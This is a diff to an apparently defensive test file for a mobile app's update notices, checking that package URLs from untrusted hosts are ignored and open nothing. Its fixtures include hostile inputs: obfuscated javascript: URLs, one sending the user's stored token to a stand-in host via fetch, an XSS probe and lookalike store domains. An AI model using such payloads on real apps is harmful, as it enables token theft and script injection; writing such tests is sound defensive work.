@@ -197,14 +197,38 @@ describe('app root: update notices', () => {
     expect(fake.sockets).toHaveLength(2)
   })
 
-  it('ignores a package notice from a host the app does not know', async () => {
+  it.each([
+    ['a package from a host the app does not know', 'http://evil.example/app.apk'],
+    ['a link that is no store page', 'https://evil.example/corvala'],
+    ['a script address', 'java\tscript:alert(document.domain)'],
+  ])('ignores a notice with %s', async (_name, pkg_url) => {
     const { store } = await mountPage('pages/index/index', { component: Stub })
     const { socket } = started(store)
     socket().open()
-    socket().receive({ data: { wgt_url: '', pkg_url: 'http://evil.example/app.apk' } })
+    socket().receive({ data: { wgt_url: '', pkg_url } })
     await vi.advanceTimersByTimeAsync(1000)
     expect(fakePlatform().storage.has('Triplepoints')).toBe(false)
     expect(getCurrentPages()).toHaveLength(1)
+  })
+
+  // the forced dialog has no cancel: whatever its address is, the member can only open it
+  it.each([
+    'java\tscript:fetch("//evil.example/?"+localStorage.user_token)',
+    'java\nscript:alert(1)',
+    '\x01javascript:alert(1)',
+    'https://evil.example/app',
+    'https://apps.apple.com.evil.example/app/id1',
+    'itms-apps://apps.apple.com/app/id1', // only a web address of the store
+  ])('on iOS shows no dialog and opens nothing for the store address %j', async (pkg_url) => {
+    const fake = fakePlatform().fake
+    fake.system.platform = 'ios'
+    fake.modalAnswers.push({ confirm: true, cancel: false }, { confirm: false, cancel: true })
+    const { store, socket } = started()
+    socket().open()
+    socket().receive({ data: { wgt_url: '', pkg_url } })
+    await flushPromises()
+    expect([fake.modals, fake.runtime.opened]).toEqual([[], []])
+    expect(store.state.app.pausesocketTask).toBeUndefined()
   })
 
   it('on iOS shows the forced dialog again after each confirm, and only one at a time', async () => {
